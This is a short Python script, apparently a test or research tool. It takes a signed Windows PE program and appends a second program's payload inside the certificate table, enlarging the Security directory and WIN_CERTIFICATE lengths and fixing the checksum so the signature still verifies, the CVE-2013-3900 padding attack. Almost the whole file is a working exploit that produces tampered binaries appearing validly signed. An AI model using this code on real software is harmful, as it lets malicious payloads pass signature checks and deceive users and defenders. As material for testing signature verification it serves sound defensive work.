#!/usr/bin/env python3
# Usage: tamper_signed.py SIGNED OTHER OUT
"""A signed packaged program with a second payload smuggled in after signing: OTHER's payload
(records, trailer, header block) is appended inside SIGNED's certificate table, and the Security
directory's size and the WIN_CERTIFICATE's length grow to cover it. The table is not hashed, so
the signature still verifies (the padding attack of CVE-2013-3900). The PE checksum is brought
up to date, as an attacker would."""

import struct
import sys

TRAILER_AND_HEADER = 14 + 264


def pe_offsets(data):
    pe = struct.unpack_from("<I", data, 0x3C)[0]
    optional = pe + 24
    magic = struct.unpack_from("<H", data, optional)[0]
    directories = optional + (96 if magic == 0x10B else 112)
    return optional + 64, directories + 4 * 8  # CheckSum, Security directory entry


def checksum(data, field):
    total = 0
    padded = data + b"\0" * (len(data) % 2)
    for i in range(0, len(padded), 2):
        if field <= i < field + 4:
            continue
        total += padded[i] | padded[i + 1] << 8
        total = (total & 0xFFFF) + (total >> 16)
    return (total + len(data)) & 0xFFFFFFFF


def main(signed_path, other_path, out_path):
    data = bytearray(open(signed_path, "rb").read())
    other = open(other_path, "rb").read()
    checksum_at, security_at = pe_offsets(data)
    table, size = struct.unpack_from("<II", data, security_at)
    if size == 0 or table + size != len(data):
        sys.exit(f"{signed_path}: no certificate table at the end of the file")

    first = struct.unpack_from("<I", other, len(other) - TRAILER_AND_HEADER + 8)[0]
    payload = bytearray(other[first:])
    # Zeros in front keep the table a multiple of 8 long with the trailer still at the end.
    padding = (8 - (len(data) + len(payload)) % 8) % 8
    trailer = len(payload) - TRAILER_AND_HEADER
    struct.pack_into("<I", payload, trailer + 8, len(data) + padding)
    added = padding + len(payload)
    data += bytes(padding) + payload

    struct.pack_into("<I", data, security_at + 4, size + added)
    length = struct.unpack_from("<I", data, table)[0]
    struct.pack_into("<I", data, table, length + added)
    struct.pack_into("<I", data, checksum_at, checksum(bytes(data), checksum_at))
    open(out_path, "wb").write(data)


if __name__ == "__main__":
    if len(sys.argv) != 4:
        sys.exit("usage: tamper_signed.py SIGNED OTHER OUT")
    main(*sys.argv[1:])
